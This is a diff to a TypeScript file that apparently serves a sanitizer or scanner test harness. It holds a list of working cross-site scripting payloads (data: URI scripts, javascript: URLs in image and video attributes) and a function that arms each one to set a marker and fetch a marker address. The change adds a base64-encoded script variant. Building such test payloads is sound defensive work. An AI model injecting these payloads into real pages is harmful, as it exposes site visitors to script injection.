@@ -4,7 +4,8 @@
 // `wolvensXss` and requests the marker address with the payload's id; URL is the marker
 // address itself, for payloads that only load something. The DOM clobbering ones would
 // define `wolvensXss` (or shadow `document.cookie`) instead.
-// Placeholders: {{RUN}} (script, no spaces or quotes) and {{URL}} (the marker address).
+// Placeholders: {{RUN}} (script, no spaces or quotes), {{URL}} (the marker address) and
+// {{SCRIPT64}} (a script element that runs RUN, in base64).
 
 export interface XssPayload {
   id: string
@@ -68,7 +69,7 @@ export const XSS_PAYLOADS: readonly XssPayload[] = [
   { id: 'href-data-html', html: '<a href="data:text/html,<script>{{RUN}}</script>">Read more</a>' },
   {
     id: 'href-data-base64',
-    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" target="_self">Read more</a>',
+    html: '<a href="data:text/html;base64,{{SCRIPT64}}" target="_self">Read more</a>',
   },
   { id: 'img-src-javascript', html: '<img src="javascript:{{RUN}}">' },
   { id: 'video-poster-javascript', html: '<video poster="javascript:{{RUN}}"></video>' },
@@ -187,5 +188,9 @@ export const XSS_PAYLOADS: readonly XssPayload[] = [
 export function armedPayload(payload: XssPayload, markerBase: string): string {
   const url = `${markerBase}${payload.id}`
   const run = `top.wolvensXss=\`${payload.id}\`;fetch(\`${url}\`)`
-  return payload.html.replaceAll('{{RUN}}', run).replaceAll('{{URL}}', url)
+  const script64 = Buffer.from(`<script>${run}</script>`).toString('base64')
+  return payload.html
+    .replaceAll('{{RUN}}', run)
+    .replaceAll('{{URL}}', url)
+    .replaceAll('{{SCRIPT64}}', script64)
 }
